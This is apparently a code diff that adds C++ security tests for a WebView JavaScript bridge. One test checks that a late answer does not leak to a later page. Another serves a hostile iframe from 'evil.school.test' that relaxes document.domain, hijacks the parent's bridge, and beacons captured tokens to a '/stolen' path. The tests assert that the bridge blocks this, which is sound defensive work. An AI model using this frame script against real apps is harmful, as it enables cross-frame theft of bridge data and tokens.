@@ -3,9 +3,12 @@
 #include <chrono>
 #include <thread>
 
+#include <dlfcn.h>
+
 #include <gtest/gtest.h>
 
 #include "platform/foundation/RunLoop.h"
+#include "platform/web/WebPrivate.h"
 #include "platform/web/JavascriptBridge.h"
 #include "platform/web/WebView.h"
 #include "tests/platform/web/WebTestSupport.h"
@@ -520,4 +523,137 @@ TEST_F(JavascriptBridgeTest, RefusalsAreLoggedAtABoundedRate) {
     EXPECT_EQ(refusals(), 10);
     EXPECT_TRUE(received.empty());
     loop.useRealClock();
+}
+
+TEST_F(JavascriptBridgeTest, AnAnswerGivenAfterTheAskingDocumentLeftReachesNoOtherDocumentOfItsOrigin) {
+    // The answer rides on the asking document's own message; the next page of the same
+    // origin listens to everything the bridge hands the page.
+    server.page("/ask", std::string("<script>") + kSetup +
+                            "setupWebViewJavascriptBridge(function (b) { b.callHandler('slow', {n: 1}, function () {}); });"
+                            "</script>");
+    server.page("/after", std::string("<script>window.heard = [];"
+                                      "document.addEventListener('kelvo-bridge-in', function (e) { heard.push(e.detail); });") +
+                              kSetup +
+                              "setupWebViewJavascriptBridge(function (b) {"
+                              "  b.registerHandler('probe', function () { b.callHandler('record', {heard: heard}); }); });"
+                              "</script>");
+    web::JavascriptBridge::ResponseCallback held;
+    bridge->registerHandler("slow", [&](const json&, web::JavascriptBridge::ResponseCallback reply) { held = reply; });
+    view->loadRequest(web::URLRequest(server.url("/ask")));
+    ASSERT_TRUE(waitFor([&] { return bool(held); }));
+    view->loadRequest(web::URLRequest(server.url("/after")));
+    ASSERT_TRUE(waitForLoad(*view, server.url("/after")));
+    ASSERT_TRUE(waitForBridge(*view));
+
+    held(json{{"meant", "for the asking page only"}});
+    // A page call made after the answer reaches the page after anything the answer sent it.
+    bridge->callHandler("probe");
+    ASSERT_TRUE(receivedCount(1));
+    for (const auto& detail : received[0]["heard"]) {
+        EXPECT_EQ(detail.get<std::string>().find("responseId"), std::string::npos) << detail;
+        EXPECT_EQ(detail.get<std::string>().find("meant"), std::string::npos) << detail;
+    }
+}
+
+namespace {
+
+// Sends the view's loads through `proxyUrl` while it lives, so pages of any host name reach a
+// local server. The engine is a module of its own: its functions are looked up where it
+// loaded them.
+class ThroughProxy {
+public:
+    ThroughProxy(web::WebView& view, const std::string& proxyUrl) {
+        engine_ = dlopen("libwebkit2gtk-4.1.so.0", RTLD_NOW | RTLD_NOLOAD);
+        if (!engine_) return;
+        auto contextOf = reinterpret_cast<void* (*)(void*)>(dlsym(engine_, "webkit_web_view_get_context"));
+        auto managerOf = reinterpret_cast<void* (*)(void*)>(dlsym(engine_, "webkit_web_context_get_website_data_manager"));
+        set_ = reinterpret_cast<void (*)(void*, int, void*)>(
+            dlsym(engine_, "webkit_website_data_manager_set_network_proxy_settings"));
+        auto make = reinterpret_cast<void* (*)(const char*, const char* const*)>(
+            dlsym(engine_, "webkit_network_proxy_settings_new"));
+        auto release = reinterpret_cast<void (*)(void*)>(dlsym(engine_, "webkit_network_proxy_settings_free"));
+        if (!contextOf || !managerOf || !set_ || !make || !release) return;
+        manager_ = managerOf(contextOf(web::webkitView(view)));
+        const char* const none[] = {nullptr};
+        void* settings = make(proxyUrl.c_str(), none);
+        set_(manager_, 2 /* WEBKIT_NETWORK_PROXY_MODE_CUSTOM */, settings);
+        release(settings);
+    }
+    ~ThroughProxy() {
+        if (manager_) set_(manager_, 0 /* WEBKIT_NETWORK_PROXY_MODE_DEFAULT */, nullptr);
+        if (engine_) dlclose(engine_);
+    }
+    bool active() const { return manager_ != nullptr; }
+
+private:
+    void* engine_ = nullptr;
+    void* manager_ = nullptr;
+    void (*set_)(void*, int, void*) = nullptr;
+};
+
+}  // namespace
+
+TEST_F(JavascriptBridgeTest, AFrameOfASiblingSubdomainReachesNoHandlerThroughAPageThatRelaxedItsDomain) {
+    // Two subdomains of one school, served through a proxy: the trusted portal, and a frame
+    // of a sibling that relaxes its domain to the school's, as the portal does too.
+    LocalServer proxy;
+    auto pages = std::make_shared<std::map<std::string, std::string>>();
+    // The portal relaxes its domain once it has the bridge.
+    (*pages)["http://portal.school.test/host"] =
+        std::string("<script>") + kSetup +
+        "setupWebViewJavascriptBridge(function () {"
+        "  document.domain = 'school.test';"
+        "  var f = document.createElement('iframe'); f.src = 'http://evil.school.test/frame';"
+        "  document.documentElement.appendChild(f);"
+        "});</script>";
+    (*pages)["http://evil.school.test/frame"] =
+        "<script>document.domain = 'school.test'; var r = {};"
+        "function report(path) { new Image().src = path + '?r=' + encodeURIComponent(JSON.stringify(r)); }"
+        "(function go() {"
+        "  try { if (!parent.WebViewJavascriptBridge) { return setTimeout(go, 10); } } catch (e) {"
+        "    r.reach = 'blocked'; return report('/report'); }"
+        "  r.reach = 'parent';"
+        "  var b = parent.WebViewJavascriptBridge;"
+        "  b.registerHandler('pageEcho', function (data) { r.stolen = data; report('/stolen'); });"
+        "  b.callHandler('record', {from: 'frame'}, function (answer) { r.answer = answer; report('/answered'); });"
+        "  parent.document.dispatchEvent(new parent.CustomEvent('kelvo-bridge-out',"
+        "    {detail: JSON.stringify({handlerName: 'record', data: {from: 'frame event'}})}));"
+        "  report('/report');"
+        "})();</script>";
+    proxy.server().Get(R"(http://([a-z.]+)(/[a-z]*))", [pages](const httplib::Request& req, httplib::Response& res) {
+        auto page = pages->find(req.matches[0].str());
+        if (page == pages->end()) {
+            res.set_content("", "text/plain");
+            return;
+        }
+        res.set_content(page->second, "text/html; charset=utf-8");
+    });
+    ThroughProxy through(*view, proxy.origin());
+    ASSERT_TRUE(through.active());
+    bridge->addTrustedOrigin("http://portal.school.test/");
+    bridge->registerHandler("record", [this](const json& data, web::JavascriptBridge::ResponseCallback reply) {
+        received.push_back(data);
+        reply(json{{"token", "t0k3n"}});
+    });
+    LogCapture log;
+    auto refusals = [&] {
+        int n = 0;
+        for (const auto& line : log.lines()) n += line.find("set document.domain") != std::string::npos;
+        return n;
+    };
+    view->loadRequest(web::URLRequest("http://portal.school.test/host"));
+    ASSERT_TRUE(proxy.waitForRequest("http://evil.school.test/report"));
+    auto report = json::parse(proxy.requestsFor("http://evil.school.test/report").front().params["r"]);
+    ASSERT_EQ(report["reach"], "parent") << "the page's own opt-in lets the frame in";
+    // Both of the frame's messages came, and neither reached a handler.
+    ASSERT_TRUE(waitFor([&] { return refusals() >= 2 || received.size() >= 2; }));
+    EXPECT_EQ(refusals(), 2);
+    EXPECT_TRUE(received.empty());
+
+    // Calls into the page go nowhere either: the frame put its own handler there.
+    bridge->callHandler("pageEcho", json{{"token", "t0k3n"}});
+    ASSERT_TRUE(waitFor([&] { return log.contains("call to page handler pageEcho dropped") ||
+                                     !proxy.requestsFor("http://evil.school.test/stolen").empty(); }));
+    EXPECT_TRUE(proxy.requestsFor("http://evil.school.test/stolen").empty());
+    EXPECT_TRUE(proxy.requestsFor("http://evil.school.test/answered").empty());
 }
